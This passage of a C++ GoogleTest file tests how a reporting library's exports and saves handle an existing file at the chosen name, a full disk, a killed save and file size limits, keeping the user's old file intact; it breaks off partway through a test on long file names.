// ChosenNameTest.cpp: every export and save over what the user's chosen name
// already is. A read-only file, a pipe or a folder there is refused, with a
// message naming it; nothing there changes and nothing is left beside it.
// A writable file is replaced keeping its mode, and a link is followed: the
// file it names is written and the link stays.
#include "report/export/QRExportFilters.h"
#include "report/export/QRNewXLSXFilt.h"
#include "report/export/QRPDFFilt.h"
#include "report/export/QRWebFilt.h"
#include "report/export/QRXDocument.h"
#include "report/export/QRXMLSFilt.h"

#include "gridlib/dbgrid/DBGridEh.h"
#include "gridlib/memtable/MemTableEh.h"
#include "gridlib/tools/DBGridEhImpExp.h"
#include "gridlib/tools/DBGridEhRTFExp.h"
#include "gridlib/tools/DBGridEhXMLSpreadsheetExp.h"
#include "platform/gui/Forms.h"
#include "platform/gui/Graphics.h"
#include "platform/gui/Printers.h"
#include "platform/rtl/Classes.h"
#include "platform/rtl/ScopeExit.h"
#include "tests/platform/gui/GuiTestSupport.h"
#include "tests/report/export/ExportReportRig.h"
#include "tests/report/export/ReaderTools.h"
#include "tests/support/ProgramWait.h"

#include <QDir>
#include <QDirIterator>
#include <QFile>
#include <QFileInfo>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QCryptographicHash>
#include <QElapsedTimer>
#include <QImage>
#include <QProcess>
#include <QRegularExpression>
#include <QTemporaryDir>
#include <gtest/gtest.h>

#include <algorithm>
#include <cerrno>
#include <csignal>
#include <cstdlib>
#include <cstdio>
#include <cstring>
#include <fcntl.h>
#include <link.h>
#include <functional>
#include <map>
#include <random>
#include <set>
#include <string>
#include <sys/fsuid.h>
#include <sys/mount.h>
#include <sys/resource.h>
#include <sys/stat.h>
#include <sys/statvfs.h>
#include <unistd.h>

namespace {

// A report of a few rows with a picture on its title, so that the exports
// that write pictures beside the file have one to write.
// A save tried as another user (0: as the test's own) still reads its rows
// through the test server's data source, which only the test's account may read.
int SaveAsUser = 0;

struct TConnectAsTheTest {
  TConnectAsTheTest()
  {
    if (SaveAsUser)
      ::setfsuid(0);
  }
  // The rig's folder, made as the test, is removed as the test.
  ~TConnectAsTheTest()
  {
    if (SaveAsUser)
      ::setfsuid(SaveAsUser);
  }
};

// The save's round when one folder is saved into again (0: a single save):
// each round's report, grid, print and picture differ from the others'.
int SaveRound = 0;
String RoundMark()
{
  return SaveRound ? QStringLiteral(" r%1").arg(SaveRound) : String();
}

struct TChosenNameRig : TConnectAsTheTest, TExportReportRig {
  explicit TChosenNameRig(int Rows = 5)
    : TExportReportRig(QStringLiteral("select n, 'Винт ' || n || '%2' as name from generate_series(1, %1) n")
                         .arg(Rows)
                         .arg(RoundMark()))
  {
    if (SaveAsUser)
      ::setfsuid(SaveAsUser);
    Report->SetShowProgress(false);
    Title = Report->CreateBand(rbTitle);
    Title->SetName(QStringLiteral("TitleBand"));
    Title->Size()->SetHeight(20);
    Detail = Report->CreateBand(rbDetail);
    Detail->SetName(QStringLiteral("DetailBand"));
    Detail->Size()->SetHeight(8);
    Field(0, 30, "n");
    Field(40, 60, "name");
    auto* I = Put<TQRImage>(Title, 0, 15);
    // The third round's picture has another name: the second's must go.
    I->SetName(SaveRound == 3 ? QStringLiteral("Emblem") : QStringLiteral("Logo"));
    I->Size()->SetHeight(15);
    I->SetStretch(true);
    TBitmap* B = I->Picture()->Bitmap();
    // From the fourth round on the picture's height tells its round.
    B->SetSize(20, SaveRound >= 4 ? 20 + SaveRound : 20);
    B->Canvas()->Brush()->SetColor(SaveRound == 2 ? clMaroon : clNavy);
    B->Canvas()->FillRect(TRect(0, 0, 20, 20));
  }
  ~TChosenNameRig()
  {
    if (SaveAsUser)
      ::setfsuid(0);
  }

  // The page mode is set after the filter is made: making it resets it.
  // From the fourth round on the pages link to each other.
  template <class TFilter>
  void Export(const String& Path, bool MultiPage = false)
  {
    TFilter Filter(Path);
    TQRGHTMLDocumentFilter::SetMultiPage(MultiPage);
    TQRGHTMLDocumentFilter::SetPageLinks(SaveRound >= 4);
    TQRGHTMLDocumentFilter::SetFirstLastLinks(SaveRound >= 4);
    const ScopeExit Back([] {
      TQRGHTMLDocumentFilter::SetMultiPage(false);
      TQRGHTMLDocumentFilter::SetPageLinks(false);
      TQRGHTMLDocumentFilter::SetFirstLastLinks(false);
    });
    Report->ExportToFilter(&Filter);
  }
};

// A grid of two rows over a memory table, for the grid's own exports.
struct TGridRig {
  TGridRig()
  {
    Table->FieldDefs()->Add(QStringLiteral("id"), ftInteger);
    Table->FieldDefs()->Add(QStringLiteral("name"), ftWideString, 20);
    Table->CreateDataSet();
    for (int I = 1; I <= 2; ++I) {
      Table->Append();
      Table->FieldByName(QStringLiteral("id"))->SetAsInteger(I);
      Table->FieldByName(QStringLiteral("name"))->SetAsString(QStringLiteral("Болт %1").arg(I) + RoundMark());
      Table->Post();
    }
    Source->SetDataSet(Table.get());
    Form->SetBounds(0, 0, 400, 200);
    Grid = new TDBGridEh(Form.get());
    Grid->SetParent(Form.get());
    Grid->SetBounds(0, 0, 380, 180);
    Grid->SetDataSource(Source.get());
  }
  template <class TExport>
  void Export(const String& Path)
  {
    TExport E;
    E.SetDBGridEh(Grid);
    E.ExportToFile(Path, true);
  }

  std::unique_ptr<TMemTableEh> Table = std::make_unique<TMemTableEh>(nullptr);
  std::unique_ptr<TDataSource> Source = std::make_unique<TDataSource>(nullptr);
  std::unique_ptr<TForm> Form = std::make_unique<TForm>(nullptr, 0);
  TDBGridEh* Grid = nullptr;
};

struct TSaveKind {
  const char* Name;
  std::function<void(const String& Path)> Save;
  // Writes files named after the chosen one, a file per page, and leaves
  // the chosen name itself alone.
  bool PageFiles = false;
};

// The page files of a per-page run beside Path: as many as the report has
// pages, each named from the chosen name (cut where it is too long for one).
void ExpectPageFiles(const String& Path, Integer Pages)
{
  const QFileInfo Chosen(Path);
  const QStringList Written = QDir(Chosen.absolutePath()).entryList({QStringLiteral("*.html")}, QDir::Files);
  EXPECT_GT(Pages, 1) << "a report of several pages";
  EXPECT_EQ(Written.size(), Pages) << Written.join(QLatin1Char(' ')).toStdString();
  // The pages share the stem of the chosen name, or its start when cut.
  const String Stem = Chosen.completeBaseName();
  String Shared = Stem;
  while (!Shared.isEmpty() && !Written.contains(Shared + QStringLiteral("1.html")))
    Shared.chop(1);
  EXPECT_TRUE(Shared.size() >= std::min<qsizetype>(Stem.size(), 100)) << Shared.toStdString();
  for (Integer N = 1; N <= Pages; ++N)
    EXPECT_TRUE(Written.contains(Shared + QStringLiteral("%1.html").arg(N)))
        << "page " << N << " of " << Written.join(QLatin1Char(' ')).toStdString();
}

// Every way the program writes a file the user named.
std::vector<TSaveKind> SaveKinds(const String& Work)
{
  std::vector<TSaveKind> Kinds;
  auto Report = [](auto Run) {
    return [Run](const String& Path) {
      TChosenNameRig Rig;
      Run(Rig, Path);
    };
  };
  Kinds.push_back({"PDF", Report([](TChosenNameRig& R, const String& P) { R.Export<TQRPDFDocumentFilter>(P); })});
  Kinds.push_back({"XLSX", Report([](TChosenNameRig& R, const String& P) { R.Export<TQRXLSXDocumentFilter>(P); })});
  Kinds.push_back({"HTML in one file",
                   Report([](TChosenNameRig& R, const String& P) { R.Export<TQRGHTMLDocumentFilter>(P); })});
  Kinds.push_back({"HTML a file per page",
                   [](const String& P) {
                     // The rounds' page counts rise, then fall below the first; from
                     // the fourth round on they take three counts in turn.
                     const int Rows[] = {120, 120, 200, 60};
                     const int Asked = qEnvironmentVariableIntValue("VELMORA_CHOSEN_ROWS");
                     TChosenNameRig R(Asked > 0 ? Asked : SaveRound < 4 ? Rows[SaveRound] : 60 + SaveRound % 3 * 70);
                     R.Export<TQRGHTMLDocumentFilter>(P, true);
                     ExpectPageFiles(P, R.Report->PageNumber());
                   },
                   true});
  Kinds.push_back({"XML document", Report([](TChosenNameRig& R, const String& P) { R.Export<TQRXDocumentFilter>(P); })});
  Kinds.push_back({"report file", Report([](TChosenNameRig& R, const String& P) {
                     R.Report->Prepare();
                     R.Report->QRPrinter()->PageList()->SaveToFile(P);
                   })});
  // The XML document made once elsewhere, then written as HTML and as PDF.
  auto Document = [Work](auto Run) {
    return [Work, Run](const String& Path) {
      const String Qrx = Work + QStringLiteral("/source%1.qrx").arg(SaveRound);
      if (!QFile::exists(Qrx)) {
        TChosenNameRig Rig;
        Rig.Export<TQRXDocumentFilter>(Qrx);
      }
      TQRXDocument Doc(nullptr);
      ASSERT_TRUE(Doc.LoadFromFile(Qrx)) << Doc.LoadError().toStdString();
      Run(Doc, Path);
    };
  };
  Kinds.push_back({"XML document as HTML", Document([](TQRXDocument& D, const String& P) { D.SaveAsHTMLFile(P); })});
  Kinds.push_back({"XML document as PDF", Document([](TQRXDocument& D, const String& P) { D.SaveAsPDFFile(P); })});
  Kinds.push_back({"memory table", [](const String& P) {
                     TGridRig G;
                     G.Table->SaveToFile(P);
                   }});
  Kinds.push_back({"grid as CSV", [](const String& P) { TGridRig().Export<TDBGridEhExportAsCSV>(P); }});
  Kinds.push_back({"grid as text", [](const String& P) { TGridRig().Export<TDBGridEhExportAsText>(P); }});
  Kinds.push_back({"grid as Unicode text", [](const String& P) { TGridRig().Export<TDBGridEhExportAsUnicodeText>(P); }});
  Kinds.push_back({"grid as RTF", [](const String& P) { TGridRig().Export<TDBGridEhExportAsRTF>(P); }});
  Kinds.push_back({"grid as XML spreadsheet",
                   [](const String& P) { TGridRig().Export<TDBGridEhExportAsXMLSpreadsheet>(P); }});
  Kinds.push_back({"printed to a file", [](const String& P) {
                     TPrinter Printer;
                     Printer.SetFileName(P);
                     Printer.BeginDoc();
                     Printer.Canvas()->TextOut(100, 100, QStringLiteral("Ведомость") + RoundMark());
                     Printer.EndDoc();
                   }});
  Kinds.push_back({"picture", [](const String& P) {
                     TBitmap B(8, 8 + SaveRound);
                     B.SaveToFile(P);
                   }});
  Kinds.push_back({"text lines", [](const String& P) {
                     TStringList L;
                     L.Add(QStringLiteral("Windows") + RoundMark());
                     L.SaveToFile(P);
                   }});
  return Kinds;
}

// Every entry of a folder and below: its kind, mode and bytes.
std::map<std::string, std::string> FolderState(const String& Folder)
{
  std::map<std::string, std::string> State;
  QDirIterator It(Folder, QDir::AllEntries | QDir::Hidden | QDir::System | QDir::NoDotAndDotDot,
                  QDirIterator::Subdirectories);
  while (It.hasNext()) {
    const String Path = It.next();
    struct stat St {};
    ::lstat(QFile::encodeName(Path).constData(), &St);
    String What = QString::number(St.st_mode, 8);
    if (S_ISREG(St.st_mode)) {
      QFile F(Path);
      if (F.open(QIODevice::ReadOnly))
        What += QChar(' ') + QString::fromLatin1(F.readAll().toHex());
    } else if (S_ISLNK(St.st_mode)) {
      What += QStringLiteral(" -> ") + QFile::symLinkTarget(Path);
    }
    State[QDir(Folder).relativeFilePath(Path).toStdString()] = What.toStdString();
  }
  return State;
}

QByteArray Bytes(const String& Path)
{
  QFile F(Path);
  return F.open(QIODevice::ReadOnly) ? F.readAll() : QByteArray();
}

void Plant(const String& Path, const QByteArray& Content, mode_t Mode)
{
  QFile F(Path);
  ASSERT_TRUE(F.open(QIODevice::WriteOnly));
  F.write(Content);
  F.close();
  ASSERT_EQ(::chmod(QFile::encodeName(Path).constData(), Mode), 0);
}

// What stands at the chosen name before the save, and whether it may be
// replaced; Message is a piece of the refusal's text.
struct TChosenCase {
  const char* Name;
  std::function<void(const String& Path, const String& Elsewhere)> Make;
  bool Refused;
  const char* Message;
};

const TChosenCase ChosenCases[] = {
  {"read-only file", [](const String& P, const String&) { Plant(P, "old", 0444); }, true, "только для чтения"},
  {"pipe", [](const String& P, const String&) { ASSERT_EQ(::mkfifo(QFile::encodeName(P).constData(), 0644), 0); },
   true, "не обычный файл"},
  {"folder",
   [](const String& P, const String&) {
     ASSERT_TRUE(QDir().mkpath(P));
     Plant(P + QStringLiteral("/inside.txt"), "kept", 0644);
   },
   true, "под этим именем уже есть папка"},
  {"writable file", [](const String& P, const String&) { Plant(P, "old", 0640); }, false, ""},
  {"link to a file elsewhere",
   [](const String& P, const String& Elsewhere) {
     Plant(Elsewhere, "old", 0644);
     ASSERT_TRUE(QFile::link(Elsewhere, P));
   },
   false, ""},
};

} // namespace

class ChosenName : public gui_test::GuiTest {};

TEST_F(ChosenName, EverySaveRefusesWhatItMayNotReplaceAndWritesTheRest)
{
  RegisterQRExportFilters();
  QTemporaryDir Work;
  ASSERT_TRUE(Work.isValid());
  for (const TSaveKind& Kind : SaveKinds(Work.path())) {
    for (const TChosenCase& Case : ChosenCases) {
      SCOPED_TRACE(std::string(Kind.Name) + ", " + Case.Name);
      QTemporaryDir Dir, Other;
      const String Path = Dir.filePath(QStringLiteral("Отчёт за март.out"));
      const String Elsewhere = Other.filePath(QStringLiteral("target.out"));
      Case.Make(Path, Elsewhere);
      const auto Before = FolderState(Dir.path());
      String Error;
      try {
        Kind.Save(Path);
      } catch (const Exception& E) {
        Error = E.Message();
      }
      if (Kind.PageFiles) {
        EXPECT_TRUE(Error.isEmpty()) << Error.toStdString();
        const auto After = FolderState(Dir.path());
        for (const auto& [Name, What] : Before)
          EXPECT_EQ(After.count(Name) ? After.at(Name) : std::string(), What) << Name << " left as it was";
        continue;
      }
      if (Case.Refused) {
        EXPECT_TRUE(Error.contains(Path)) << "refused naming the file: " << Error.toStdString();
        EXPECT_TRUE(Error.contains(QString::fromUtf8(Case.Message))) << Error.toStdString();
        EXPECT_EQ(FolderState(Dir.path()), Before) << "nothing changed, nothing left beside";
        continue;
      }
      EXPECT_TRUE(Error.isEmpty()) << Error.toStdString();
      const String Written = QFileInfo(Path).isSymLink() ? Elsewhere : Path;
      EXPECT_TRUE(QFileInfo(Path).isSymLink() == QString::fromUtf8(Case.Name).startsWith(QStringLiteral("link")))
        << "a link stays a link";
      const QByteArray New = Bytes(Written);
      EXPECT_FALSE(New.isEmpty());
      EXPECT_NE(New, QByteArray("old"));
      struct stat St {};
      ::stat(QFile::encodeName(Written).constData(), &St);
      EXPECT_EQ(St.st_mode & 0777, Case.Refused ? 0u : (QFileInfo(Path).isSymLink() ? 0644u : 0640u))
        << "the replaced file keeps its mode";
      // No temporary file stays beside the one written.
      for (const String& F : QDir(QFileInfo(Written).absolutePath()).entryList(QDir::Files | QDir::Hidden))
        EXPECT_FALSE(F.endsWith(QStringLiteral(".tmp"))) << F.toStdString();
    }
  }
}

// An export that fails after it made pictures to go beside its file (a
// record that cannot be read, the disk full) leaves none of them: nothing
// of it stays, whether it was to be one file or a file per page.
TEST_F(ChosenName, AFailedExportLeavesNoneOfItsFiles)
{
  RegisterQRExportFilters();
  for (const bool MultiPage : {false, true}) {
    SCOPED_TRACE(MultiPage ? "a file per page" : "one file");
    QTemporaryDir Dir;
    const String Path = Dir.filePath(QStringLiteral("p.htm"));
    TChosenNameRig Rig;
    auto* Summary = Rig.Report->CreateBand(rbSummary);
    Summary->Size()->SetHeight(8);
    bool TitlePrinted = false, Failed = false;
    Rig.Title->AfterPrint = [&](TQRCustomBand*, bool) { TitlePrinted = true; };
    Summary->BeforePrint = [&](TQRCustomBand*, bool&) {
      Failed = true;
      throw Exception(QStringLiteral("Запись не читается"));
    };
    EXPECT_THROW(Rig.Export<TQRGHTMLDocumentFilter>(Path, MultiPage), Exception);
    EXPECT_TRUE(TitlePrinted && Failed) << "the failure came after the title's picture";
    EXPECT_EQ(QDir(Dir.path()).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot), QStringList());
  }
}

namespace {

const char* const ChildKind = "VELMORA_CHOSEN_KIND";
const char* const ChildPath = "VELMORA_CHOSEN_PATH";
const char* const ChildWork = "VELMORA_CHOSEN_WORK";
const QByteArray OldBytes = "OLD CONTENT: the file the user had\n";

// A tmpfs of its own, unmounted at the end; Path is empty (and Why says why)
// when it cannot be mounted.
class TSmallDisk {
public:
  explicit TSmallDisk(const char* Size)
  {
    Path = Base.filePath(QStringLiteral("disk"));
    QDir().mkpath(Path);
    const QByteArray Options = QByteArray("size=") + Size;
    if (::mount("tmpfs", QFile::encodeName(Path).constData(), "tmpfs", 0, Options.constData()) != 0) {
      Why = QString::fromLocal8Bit(std::strerror(errno));
      Path.clear();
    }
  }
  ~TSmallDisk()
  {
    if (!Path.isEmpty())
      ::umount2(QFile::encodeName(Path).constData(), MNT_DETACH);
  }
  Int64 Free() const
  {
    struct statvfs S {};
    ::statvfs(QFile::encodeName(Path).constData(), &S);
    return Int64(S.f_bavail) * Int64(S.f_bsize);
  }
  // Fills the disk so that Bytes (whole pages) stay free.
  bool LeaveFree(Int64 Bytes)
  {
    const QByteArray Filler = QFile::encodeName(Path + QStringLiteral("/filler"));
    ::unlink(Filler.constData());
    const Int64 Fill = Free() - Bytes;
    if (Fill > 0) {
      const int Fd = ::open(Filler.constData(), O_WRONLY | O_CREAT | O_CLOEXEC, 0644);
      ::posix_fallocate(Fd, 0, off_t(Fill));
      ::close(Fd);
    }
    return Free() == Bytes;
  }

  QTemporaryDir Base;
  String Path;
  String Why;
};

// Every name in a folder, hidden ones too, as they are.
QStringList RawEntries(const String& Dir)
{
  QStringList Names = QDir(Dir).entryList(QDir::AllEntries | QDir::Hidden | QDir::System | QDir::NoDotAndDotDot);
  Names.sort();
  return Names;
}

// A set's record is named from its chosen name and a random mark:
// ".velmora-<key>-<mark>.set".
const QRegularExpression RecordName(QStringLiteral("^(\\.velmora-[0-9a-f]{16}-)[0-9a-f]{16}(\\.set)$"));

String Shown(const String& Name)
{
  String S = Name;
  return S.replace(RecordName, QStringLiteral("\\1*\\2"));
}

// Every name in a folder, hidden ones too, a record's mark left out.
QStringList Entries(const String& Dir)
{
  QStringList Names;
  for (const String& Name : RawEntries(Dir))
    Names << Shown(Name);
  return Names;
}

void Clear(const String& Dir)
{
  for (const String& Name : RawEntries(Dir))
    QFile::remove(Dir + QChar('/') + Name);
}

// What a whole save of a kind writes beside an old file at its chosen name.
struct TCleanSave {
  QStringList Names;    // the folder afterwards
  Int64 Pages = 0;      // the disk it takes, in whole pages of 4 KB
  Int64 Largest = 0;    // its largest file
};

TCleanSave SaveCleanly(const TSaveKind& Kind, const String& FileName)
{
  QTemporaryDir Dir;
  const String Path = Dir.filePath(FileName);
  Plant(Path, OldBytes, 0644);
  Kind.Save(Path);
  TCleanSave Clean;
  Clean.Names = Entries(Dir.path());
  for (const String& Name : std::as_const(Clean.Names)) {
    const Int64 Size = QFileInfo(Dir.filePath(Name)).size();
    if (Name != FileName || Bytes(Path) != OldBytes)
      Clean.Pages += (Size + 4095) / 4096 * 4096;
    Clean.Largest = std::max(Clean.Largest, Size);
  }
  return Clean;
}

String SaveError(const TSaveKind& Kind, const String& Path)
{
  try {
    Kind.Save(Path);
  } catch (const Exception& E) {
    return E.Message();
  }
  return String();
}

struct TChildRun {
  bool Exited = false;   // ended by itself, not by a signal
  String Out;
};

// This program again as a child that saves one kind to Path in this round:
// its command line, Child's environment set.
QStringList PrepareChild(QProcess& Child, const TSaveKind& Kind, const String& Path, const String& Work)
{
  QProcessEnvironment Env = QProcessEnvironment::systemEnvironment();
  Env.insert(QString::fromLatin1(ChildKind), QString::fromUtf8(Kind.Name));
  Env.insert(QString::fromLatin1(ChildPath), Path);
  Env.insert(QString::fromLatin1(ChildWork), Work);
  Env.insert(QStringLiteral("VELMORA_CHOSEN_ROUND"), QString::number(SaveRound));
  Env.remove(QStringLiteral("GTEST_OUTPUT"));   // no report file of the child's own
  Child.setProcessEnvironment(Env);
  return {QFile::symLinkTarget(QStringLiteral("/proc/self/exe")),
          QStringLiteral("--gtest_filter=ChosenNameChild.SaveOneKind")};
}

// The child run to its end: under Wrapper (a tracer) and with a file size
// limit when Limit is above 0.
TChildRun RunChild(const TSaveKind& Kind, const String& Path, const String& Work, const QStringList& Wrapper,
                   Int64 Limit = 0)
{
  QProcess Child;
  const QStringList Self = PrepareChild(Child, Kind, Path, Work);
  Child.setProcessChannelMode(QProcess::MergedChannels);
  if (Limit > 0)
    Child.setChildProcessModifier([Limit] {
      const rlimit R{rlim_t(Limit), rlim_t(Limit)};
      ::setrlimit(RLIMIT_FSIZE, &R);
    });
  QStringList Command = Wrapper + Self;
  Child.start(Command.takeFirst(), Command);
  const bool Ended = Child.waitForFinished(ProgramWaitMs);
  TChildRun Run;
  Run.Out = String::fromUtf8(Child.readAll());
  if (!Ended) {
    Child.kill();
    Child.waitForFinished();
    ADD_FAILURE() << "the child did not end within 120 s: " << Run.Out.toStdString();
  }
  Run.Exited = Child.exitStatus() == QProcess::NormalExit;
  return Run;
}

const String ChosenFile = QStringLiteral("Отчёт.out");

// A folder with the user's old file at the chosen name, and what a whole
// save of the kind leaves.
struct TOldFile {
  explicit TOldFile(const TSaveKind& Kind) : Clean(SaveCleanly(Kind, ChosenFile)) { Plant(Path, OldBytes, 0644); }
  TCleanSave Clean;
  QTemporaryDir Dir;
  String Path = Dir.filePath(ChosenFile);
};

} // namespace

// The child's part of the tests below: does nothing unless they ask.
class ChosenNameChild : public gui_test::GuiTest {};
class ChosenNameSet : public gui_test::GuiTest {};

TEST_F(ChosenNameChild, SaveOneKind)
{
  const String Name = qEnvironmentVariable(ChildKind);
  if (Name.isEmpty())
    GTEST_SKIP() << "run by the ChosenName tests of a kill and of a file size limit";
  RegisterQRExportFilters();
  SaveRound = qEnvironmentVariableIntValue("VELMORA_CHOSEN_ROUND");
  // A save as another account: its files are checked and made as its.
  SaveAsUser = qEnvironmentVariableIntValue("VELMORA_CHOSEN_AS_USER");
  if (SaveAsUser)
    ::setfsuid(SaveAsUser);
  const ScopeExit Back([] { ::setfsuid(0); });
  for (const TSaveKind& Kind : SaveKinds(qEnvironmentVariable(ChildWork))) {
    if (Name != QString::fromUtf8(Kind.Name))
      continue;
    const String Error = SaveError(Kind, qEnvironmentVariable(ChildPath));
    std::printf("%s\n", Error.isEmpty() ? "SAVED" : ("REFUSED: " + Error).toUtf8().constData());
    std::fflush(stdout);
    return;
  }
  FAIL() << "no kind " << Name.toStdString();
}

// A disk that fills up during a save: the user is told so, in Russian and
// naming the chosen file; the old file is kept byte for byte and nothing
// else stays in the folder. With no space at all, with a few KB and with
// most of what the save needs.
TEST_F(ChosenName, AFullDiskKeepsTheOldFileAndSaysSo)
{
  RegisterQRExportFilters();
  TSmallDisk Disk("1m");
  if (Disk.Path.isEmpty())
    GTEST_SKIP() << "no tmpfs could be mounted: " << Disk.Why.toStdString();
  QTemporaryDir Work;
  const String Dir = Disk.Path + QStringLiteral("/work");
  ASSERT_TRUE(QDir().mkpath(Dir));
  const String Path = Dir + QChar('/') + ChosenFile;
  for (const TSaveKind& Kind : SaveKinds(Work.path())) {
    const TCleanSave Clean = SaveCleanly(Kind, ChosenFile);
    ASSERT_LT(Clean.Pages, 900 * 1024) << Kind.Name << " fits the disk";
    for (const Int64 Free : std::set<Int64>{0, 4096, std::max<Int64>(0, Clean.Pages - 4096)}) {
      SCOPED_TRACE(std::string(Kind.Name) + ", free " + std::to_string(Free) + " of " + std::to_string(Clean.Pages));
      Clear(Dir);
      Plant(Path, OldBytes, 0644);
      ASSERT_TRUE(Disk.LeaveFree(Free)) << Disk.Free();
      const String Error = SaveError(Kind, Path);
      if (Free >= Clean.Pages) {
        EXPECT_TRUE(Error.isEmpty()) << "room enough: " << Error.toStdString();
        continue;
      }
      EXPECT_EQ(Error.toStdString(), QStringLiteral("Файл «%1» не сохранён: на диске не осталось места.").arg(Path).toStdString());
      EXPECT_EQ(Bytes(Path), OldBytes) << "the old file kept";
      EXPECT_EQ(Entries(Dir), QStringList{ChosenFile}) << "nothing else left";
    }
  }
}

// A save killed just before its file takes the chosen name (at its first
// rename) keeps the old file; the next save into the folder leaves exactly
// what a save leaves, nothing of the killed one.
TEST_F(ChosenName, AKilledSaveKeepsTheOldFileAndTheNextSaveLeavesNothing)
{
  RegisterQRExportFilters();
  QTemporaryDir Work;
  Integer LeftByKills = 0;
  for (const TSaveKind& Kind : SaveKinds(Work.path())) {
    SCOPED_TRACE(Kind.Name);
    const TOldFile Old(Kind);
    const String& Path = Old.Path;
    const QString Renames = QStringLiteral("rename,renameat,renameat2");
    const TChildRun Run = RunChild(Kind, Path, Work.path(),
                                   {QStringLiteral("strace"), QStringLiteral("-f"), QStringLiteral("-qq"),
                                    QStringLiteral("-o"), QStringLiteral("/dev/null"), QStringLiteral("-e"),
                                    QStringLiteral("trace=") + Renames, QStringLiteral("-e"),
                                    QStringLiteral("inject=") + Renames + QStringLiteral(":signal=KILL")});
    EXPECT_FALSE(Run.Out.contains(QStringLiteral("SAVED")) || Run.Out.contains(QStringLiteral("REFUSED")))
        << "killed before the end: " << Run.Out.toStdString();
    EXPECT_EQ(Bytes(Path), OldBytes) << "the old file intact";
    LeftByKills += Integer(Entries(Old.Dir.path()).size()) - 1;
    const String Error = SaveError(Kind, Path);
    EXPECT_TRUE(Error.isEmpty()) << Error.toStdString();
    EXPECT_EQ(Entries(Old.Dir.path()), Old.Clean.Names) << "the next save leaves what a save leaves";
  }
  EXPECT_GT(LeftByKills, 0) << "the kills left temporary files for the next saves to remove";
}

// A save of several files killed while they take their names, after the
// first of them (a picture, a page) took its own: the old file still stands
// at the chosen name, for it takes its name last. The list of the set was
// written before, so the next save into the folder (here its tidying alone)
// finishes the killed set: the folder holds exactly what the killed save
// would have left, the chosen file new; a save then leaves what a save
// leaves.
TEST_F(ChosenName, AKillWhileSeveralFilesTakeTheirNamesIsFinishedByTheNextSave)
{
  RegisterQRExportFilters();
  QTemporaryDir Work;
  Integer Kinds = 0;
  for (const TSaveKind& Kind : SaveKinds(Work.path())) {
    const TOldFile Old(Kind);
    if (Old.Clean.Names.size() < 2)
      continue;   // one file takes its name at once
    SCOPED_TRACE(Kind.Name);
    ++Kinds;
    const String& Path = Old.Path;
    // The set's record takes its name first, then each file of the set, by
    // renameat: killed at the second file placed.
    const TChildRun Run = RunChild(Kind, Path, Work.path(),
                                   {QStringLiteral("strace"), QStringLiteral("-f"), QStringLiteral("-qq"),
                                    QStringLiteral("-o"), QStringLiteral("/dev/null"), QStringLiteral("-e"),
                                    QStringLiteral("trace=renameat"), QStringLiteral("-e"),
                                    QStringLiteral("inject=renameat:signal=KILL:when=3")});
    EXPECT_FALSE(Run.Out.contains(QStringLiteral("SAVED")) || Run.Out.contains(QStringLiteral("REFUSED")))
        << "killed before the end: " << Run.Out.toStdString();
    EXPECT_EQ(Bytes(Path), OldBytes) << "the old file intact";
    QStringList Placed;
    for (const String& Name : Entries(Old.Dir.path()))
      if (Name != ChosenFile && !Name.startsWith(QStringLiteral(".velmora-")))
        Placed << Name;
    EXPECT_FALSE(Placed.isEmpty()) << "the kill came after a file took its name: "
                                   << Entries(Old.Dir.path()).join(QLatin1Char(' ')).toStdString();
    FinishKilledSaves(Old.Dir.path());
    EXPECT_EQ(Entries(Old.Dir.path()).join(QLatin1Char(' ')).toStdString(),
              Old.Clean.Names.join(QLatin1Char(' ')).toStdString())
        << "the killed set finished";
    if (!Kind.PageFiles) {
      EXPECT_NE(Bytes(Path), OldBytes) << "the chosen file the killed save's";
    }
    const String Error = SaveError(Kind, Path);
    EXPECT_TRUE(Error.isEmpty()) << Error.toStdString();
    EXPECT_EQ(Entries(Old.Dir.path()).join(QLatin1Char(' ')).toStdString(),
              Old.Clean.Names.join(QLatin1Char(' ')).toStdString())
        << "the next save leaves what a save leaves";
  }
  EXPECT_GE(Kinds, 3) << "HTML with its picture, a file per page, the XML document as HTML";
}

// Under a file size limit the write fails rather than the program: it is
// told, the old file stays and nothing else is left. A file exactly at the
// limit is whole and saved; a byte over is not.
TEST_F(ChosenName, AFileSizeLimitFailsTheSaveNotTheProgram)
{
  RegisterQRExportFilters();
  QTemporaryDir Work;
  for (const TSaveKind& Kind : SaveKinds(Work.path())) {
    const TOldFile Old(Kind);
    const String& Path = Old.Path;
    const struct {
      const char* Name;
      Int64 Limit;
      bool Saved;
    } Limits[] = {{"half the largest file", std::max<Int64>(1, Old.Clean.Largest / 2), false},
                  {"a byte short of the largest file", Old.Clean.Largest - 1, false},
                  {"exactly the largest file", Old.Clean.Largest, true}};
    for (const auto& L : Limits) {
      SCOPED_TRACE(std::string(Kind.Name) + ", " + L.Name + " " + std::to_string(L.Limit));
      Clear(Old.Dir.path());
      Plant(Path, OldBytes, 0644);
      const TChildRun Run = RunChild(Kind, Path, Work.path(), {}, L.Limit);
      EXPECT_TRUE(Run.Exited) << "the program lives on: " << Run.Out.toStdString();
      // A printed document's size varies by a byte from run to run: one that
      // came out within the limit is saved, and must then be whole.
      if (!L.Saved && Run.Out.contains(QStringLiteral("SAVED")) && Kind.Name == std::string("printed to a file")) {
        EXPECT_LE(QFileInfo(Path).size(), L.Limit);
        EXPECT_TRUE(Bytes(Path).trimmed().endsWith("%%EOF")) << "whole";
        continue;
      }
      if (L.Saved) {
        EXPECT_TRUE(Run.Out.contains(QStringLiteral("SAVED"))) << Run.Out.toStdString();
        EXPECT_EQ(Entries(Old.Dir.path()), Old.Clean.Names) << "what a save leaves";
        continue;
      }
      EXPECT_TRUE(Run.Out.contains(
          QStringLiteral("REFUSED: Файл «%1» не сохранён: файл больше, чем разрешено записывать.").arg(Path)))
          << Run.Out.toStdString();
      EXPECT_EQ(Bytes(Path), OldBytes) << "the old file intact";
      EXPECT_EQ(Entries(Old.Dir.path()), QStringList{ChosenFile}) << "nothing else left";
    }
  }
}

// Any name the file system takes is taken: 255 bytes, Cyrillic, a
// backslash. The HTML pages find their pictures in Chromium.
TEST_F(ChosenName, NamesUpToTheFileSystemsLimitAreSaved)
{
  RegisterQRExportFilters();
  QTemporaryDir Work;
  const String Names[] = {String(251, QChar('a')) + QStringLiteral(".htm"),
                          String(125, QChar(0x416)) + QStringLiteral("x.htm"),
                          QStringLiteral("back\\slash #1.htm")};
  for (const String& Name : Names)
    ASSERT_LE(QFile::encodeName(Name).size(), 255);
